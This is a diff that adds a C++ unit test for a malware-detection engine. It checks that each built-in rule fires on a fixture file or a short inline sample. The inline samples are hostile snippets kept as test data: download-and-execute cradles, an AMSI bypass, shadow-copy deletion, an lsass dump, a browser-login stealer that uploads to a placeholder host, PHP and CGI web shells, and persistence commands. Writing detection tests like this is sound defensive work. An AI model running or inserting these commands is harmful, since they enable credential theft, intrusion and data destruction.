@@ -1,0 +1,189 @@
+// Every built-in rule fires on at least one real input: files made by tools
+// (fixtures of the parsers' own tests) or short scripts written here.
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+
+#include "internal/base/hash.h"
+#include "internal/engine/builtin_rules.h"
+#include "internal/engine/engine.h"
+#include "internal/engine/engine_state.h"
+#include "internal/engine/extract.h"
+#include "internal/engine/pipeline.h"
+#include "internal/engine/testing_files.h"
+
+namespace engine {
+namespace {
+
+struct row {
+  std::string rule;
+  std::string fixture;  // a file under testdata/, or empty for text
+  std::string text;
+  std::string path;     // the name the facts report
+};
+
+std::string repeat(const std::string& s, int n) {
+  std::string out;
+  for (int i = 0; i < n; ++i) out += s;
+  return out;
+}
+
+std::string padded(std::string head, size_t size, const std::string& fill) {
+  while (head.size() < size) head += fill;
+  return head;
+}
+
+std::string utf16le(const std::string& ascii) {
+  std::string out = "\xFF\xFE";
+  for (char c : ascii) out += std::string{c, '\0'};
+  return out;
+}
+
+const std::vector<row>& rows() {
+  static const std::vector<row> r = {
+      {"SVHE-PE-RWX", "pe/clamav/clam-upx.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-UPX", "pe/clamav/clam-upx.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-PACKER", "pe/clamav/clam-aspack.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-HIGH-ENTROPY-TEXT", "pe/clamav/clam-petite.exe", "", "/work/in/a.exe"},
+      {"SVHE-PE-ENTRY-OUTSIDE", "pe/clamav/clam.exe", "", "/work/in/a.exe"},
+      {"SVHE-ELF-RWX", "elf/tiny-rwx", "", "/work/in/a"},
+      {"SVHE-ELF-EXEC-STACK", "elf/tiny-execstack", "", "/work/in/a"},
+      {"SVHE-MACHO-RWX", "macho/librwx.dylib", "", "/work/in/a.dylib"},
+      {"SVHE-DOC-OOXML-MACRO", "zip/macro.xlsm", "", "/work/in/a.xlsm"},
+      {"SVHE-DOC-OLE-MACRO", "ole/macro.doc", "", "/work/in/a.doc"},
+      {"SVHE-DOC-OOXML-EXTERNAL-TEMPLATE", "zip/remote-template.docx", "", "/work/in/a.docx"},
+      {"SVHE-DOC-EXTERNAL-REL", "zip/remote-template.docx", "", "/work/in/a.docx"},
+      {"SVHE-PDF-JS", "pdf/openaction-js.pdf", "", "/work/in/a.pdf"},
+      {"SVHE-PDF-OPENACTION-JS", "pdf/openaction-js.pdf", "", "/work/in/a.pdf"},
+      {"SVHE-PDF-LAUNCH", "pdf/launch.pdf", "", "/work/in/a.pdf"},
+      {"SVHE-PDF-EMBEDDED-EXE", "pdf/attachment-pe.pdf", "", "/work/in/a.pdf"},
+      {"SVHE-PDF-ENCRYPTED", "pdf/encrypted.pdf", "", "/work/in/a.pdf"},
+      {"SVHE-PDF-COMPRESSED-JS", "pdf/hidden-js.pdf", "", "/work/in/a.pdf"},
+      {"SVHE-ARCHIVE-TRAVERSAL", "tar/traversal.tar", "", "/work/in/a.tar"},
+      {"SVHE-ARCHIVE-BOMB", "members/bomb.zip", "", "/work/in/a.zip"},
+      {"SVHE-ARCHIVE-ENCRYPTED", "members/encrypted.zip", "", "/work/in/a.zip"},
+      {"SVHE-PATH-DOUBLE-EXT", "pe/clamav/clam.exe", "", "/work/in/factura.pdf.exe"},
+      {"SVHE-PATH-RLO", "pe/clamav/clam.exe", "", "/work/in/fact\u202Eexe.pdf"},
+      {"SVHE-PATH-EXT-MISMATCH", "elf/tiny-static", "", "/work/in/photo.jpg"},
+      {"SVHE-PATH-EXEC-USER", "pe/clamav/clam.exe", "", "/Users/ana/Downloads/setup.exe"},
+      {"SVHE-UNSIGNED-EXEC", "elf/tiny-static", "", "/tmp/a"},
+      {"SVHE-MACHO-UNSIGNED", "macho/librwx.dylib", "", "/work/in/a.dylib"},
+
+      {"SVHE-SCRIPT-PS-ENCODED", "", "powershell -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA\n", "/work/in/a.ps1"},
+      {"SVHE-SCRIPT-BATCH-LARGE-PS-LOADER", "",
+       padded("@echo off\npowershell -c \"IEX (gc x)\"\n", 1048576, "rem padding\r\n"), "/work/in/a.bat"},
+      {"SVHE-SCRIPT-DOWNLOAD", "", "IEX (New-Object Net.WebClient).DownloadString('http://a.example/x')\n",
+       "/work/in/a.ps1"},
+      {"SVHE-SCRIPT-AMSI-BYPASS", "", "[Ref].Assembly.GetType('System.Management.Automation.AmsiUtils')\n",
+       "/work/in/a.ps1"},
+      {"SVHE-SCRIPT-BACKUP-DESTRUCTION", "", "vssadmin delete shadows /all /quiet\n", "/work/in/a.bat"},
+      {"SVHE-SCRIPT-CREDENTIAL", "", "procdump -ma lsass.exe out.dmp\n", "/work/in/a.bat"},
+      {"SVHE-SCRIPT-MACOS-PERSISTENCE", "",
+       "#!/bin/sh\ncp x ~/Library/LaunchAgents/com.x.plist\nxattr -d com.apple.quarantine /tmp/x\n", "/work/in/a.sh"},
+      {"SVHE-SCRIPT-ENCODED-PAYLOAD", "",
+       "$p = 'SUVYIChOZXctT2JqZWN0IE5ldC5XZWJDbGllbnQpLkRvd25sb2FkU3RyaW5nKCdodHRwOi8vYS5leGFtcGxlL3gnKQ=='\n",
+       "/work/in/a.ps1"},
+      {"SVHE-SCRIPT-PASSWORD-THEFT", "",
+       "#!/bin/sh\nosascript -e 'display dialog \"Password:\" default answer \"\" with hidden answer'\n",
+       "/work/in/a.sh"},
+      {"SVHE-SCRIPT-INFOSTEALER", "",
+       "#!/bin/sh\ncp ~/Library/Application\\ Support/Google/Chrome/Default/Login\\ Data /tmp/l\n"
+       "curl -F file=@/tmp/l http://a.example/u\n",
+       "/work/in/a.sh"},
+      {"SVHE-SCRIPT-CLICKFIX", "", "navigator.clipboard.writeText(\"powershell -w hidden -c iwr http://a.example\");\n",
+       "/work/in/a.js"},
+      {"SVHE-SCRIPT-DEFENSE-TAMPER", "", "Set-MpPreference -DisableRealtimeMonitoring $true\n", "/work/in/a.ps1"},
+      {"SVHE-SCRIPT-LOG-TAMPER", "", "wevtutil cl System\n", "/work/in/a.bat"},
+      {"SVHE-SCRIPT-SYSTEM-LOCKDOWN", "",
+       "reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Policies\\System /v DisableChangePassword /t "
+       "REG_DWORD /d 1\n",
+       "/work/in/a.bat"},
+      {"SVHE-SCRIPT-OBFUSCATED-WSH", "",
+       "var s = new ActiveXObject('WScript.Shell');\n" + repeat("var _0x1a2b = _0x3c4d;\n", 20), "/work/in/a.js"},
+      {"SVHE-SCRIPT-PS-AES-LOADER", "",
+       "$a = New-Object System.Security.Cryptography.AesManaged\n$d = $a.CreateDecryptor()\n"
+       "[System.Reflection.Assembly]::Load($b)\n",
+       "/work/in/a.ps1"},
+      {"SVHE-SCRIPT-IP-DROPPER", "", "#!/bin/sh\nwget http://1.2.3.4/bot -O /tmp/bot; chmod +x /tmp/bot; /tmp/bot\n",
+       "/work/in/a.sh"},
+      {"SVHE-SCRIPT-WSH-HIDDEN-POWERSHELL", "",
+       "Set s = CreateObject(\"WScript.Shell\")\ns.Run \"powershell -w hidden -nop -c calc\", 0\n", "/work/in/a.vbs"},
+      {"SVHE-SCRIPT-WSH-PADDED", "",
+       padded("var s = new ActiveXObject('WScript.Shell');\ns.Run('calc');\n", 1048576, "// padding\n"),
+       "/work/in/a.js"},
+      {"SVHE-SCRIPT-WSH-UTF16", "", utf16le("Set s = CreateObject(\"WScript.Shell\")\r\n"), "/work/in/a.vbs"},
+      {"SVHE-SCRIPT-WSH-WORDSALAD", "",
+       "var s = new ActiveXObject('WScript.Shell');\n" + repeat("var abcdefghijklmnopqrstuvwxyz = 1;\n", 30),
+       "/work/in/a.js"},
+      {"SVHE-SCRIPT-LOLBIN", "", "rundll32.exe advpack.dll,LaunchINFSection x.inf\n", "/work/in/a.bat"},
+      {"SVHE-SCRIPT-AUTORUN", "",
+       "reg add \"HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\" /v x /d c:\\x.exe\n", "/work/in/a.bat"},
+      {"SVHE-SCRIPT-CREDENTIAL-SEARCH", "", "findstr /si password *.xml\n", "/work/in/a.bat"},
+      {"SVHE-SCRIPT-DOMAIN-RECON", "", "nltest /dclist:corp\n", "/work/in/a.bat"},
+      {"SVHE-SCRIPT-SECURITY-RECON", "", "Get-WmiObject -Namespace root\\SecurityCenter2 -Class AntiVirusProduct\n",
+       "/work/in/a.ps1"},
+      {"SVHE-SCRIPT-EXFIL-TOOL", "", "#!/bin/sh\nrclone copy /data remote:bucket\n", "/work/in/a.sh"},
+      {"SVHE-SCRIPT-PS-FORMAT-OBFUSCATION", "", "[type](\"{1}{0}\" -f 'ment','System.Manage')\n", "/work/in/a.ps1"},
+      {"SVHE-SCRIPT-UNIX-PERSISTENCE", "", "#!/bin/sh\necho 'ssh-rsa AAAA' >> ~/.ssh/authorized_keys\n",
+       "/work/in/a.sh"},
+      {"SVHE-SCRIPT-ACCOUNT-CREATE", "", "#!/bin/sh\nuseradd -m -p $(openssl passwd x) helper\n", "/work/in/a.sh"},
+      {"SVHE-SCRIPT-PHP-CAMPAIGN-MARKER", "", "<!--ab12CD34-->\n<?php echo 1; ?>\n", "/work/in/a.php"},
+      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "", "<?php eval($_POST['c']); ?>\n", "/work/in/a.php"},
+      {"SVHE-SCRIPT-PHP-TEMPDIR-DROPPER", "",
+       "<?php $d = is_writable(\"/dev/shm\") ? \"/dev/shm\" : sys_get_temp_dir(); ?>\n", "/work/in/a.php"},
+      {"SVHE-SCRIPT-PHP-XOR-POST", "",
+       "<?php $k = $_POST['k']; for ($i = 0; $i < strlen($k); $i++) $o .= chr(ord($k[$i]) ^ 42); ?>\n",
+       "/work/in/a.php"},
+      {"SVHE-SCRIPT-PHP-CHUNKED-PAYLOAD", "", "<?php\n" + repeat("$a .= \"QUJD\";\n", 20), "/work/in/a.php"},
+      {"SVHE-SCRIPT-PHP-GOTO-OBFUSCATION", "",
+       "<?php\n" + repeat("goto abcd1;\n", 25) + repeat("$x = \"\\x41\\101\";\n", 10), "/work/in/a.php"},
+      {"SVHE-SCRIPT-WP-FAKE-PLUGIN", "", "<?php\n/*\nPlugin Name: Wordfence\n * Description:\n */\n", "/work/in/a.php"},
+      {"SVHE-SCRIPT-CGI-WEBSHELL", "",
+       "#!/usr/bin/python3\nimport cgi, os, base64\nf = cgi.FieldStorage()\n"
+       "os.system(base64.b64decode(f.getvalue('c')))\n",
+       "/work/in/a.py"},
+      {"SVHE-WEB-HTACCESS-CGI", "", "Options +ExecCGI\nAddHandler cgi-script .cgi\n", "/work/in/.htaccess"},
+      {"SVHE-WEB-HTACCESS-PHP-IN-MEDIA", "", "AddType application/x-httpd-php .jpg\n", "/work/in/.htaccess"},
+      {"SVHE-SCRIPT-PHP-REMOTE-EVAL", "",
+       "<?php $url = \"http://a.example/p.txt\"; $c = file_get_contents($url); eval(\"?>\" . $c); ?>\n",
+       "/work/in/a.php"},
+      {"SVHE-DOC-MACRO-AUTOEXEC", "", "Sub AutoOpen()\n  CreateObject(\"WScript.Shell\").Run \"calc\"\nEnd Sub\n",
+       "/work/in/a.vbs"},
+  };
+  return r;
+}
+
+Fact factsOf(const std::string& bytes, const std::string& path) {
+  scanCtx ctx;
+  ctx.maxSection = kDefaultMaxSectionBytes;
+  ctx.maxString = kDefaultMaxStringBytes;
+  return extractFacts(ctx, bytes, static_cast<int64_t>(bytes.size()), base::Sha256Hex(bytes), path).facts;
+}
+
+TEST(BuiltinRuleFixtures, EachRowFiresItsRule) {
+  Engine e = *NewRulesOnly();
+  for (const row& r : rows()) {
+    const std::string bytes =
+        r.fixture.empty() ? r.text : testing::readFile(std::string(TESTDATA_DIR) + "/" + r.fixture);
+    ASSERT_FALSE(bytes.empty()) << r.rule;
+    judgement j = evaluate(e.state().rules, factsOf(bytes, r.path));
+    std::vector<std::string> fired;
+    for (const Detection& d : j.detections) fired.push_back(d.ID);
+    EXPECT_THAT(fired, ::testing::Contains(r.rule)) << r.rule << " on " << (r.fixture.empty() ? r.path : r.fixture);
+  }
+}
+
+TEST(BuiltinRuleFixtures, BatchLoaderSizeBoundary) {
+  Engine e = *NewRulesOnly();
+  const std::string head = "@echo off\npowershell -c \"IEX (gc x)\"\n";
+  auto fires = [&](size_t size) {
+    judgement j = evaluate(e.state().rules, factsOf(padded(head, size, "r"), "/work/in/a.bat"));
+    for (const Detection& d : j.detections)
+      if (d.ID == "SVHE-SCRIPT-BATCH-LARGE-PS-LOADER") return true;
+    return false;
+  };
+  EXPECT_TRUE(fires(1048576));
+  EXPECT_FALSE(fires(1048575));
+}
+
+}  // namespace
+}  // namespace engine
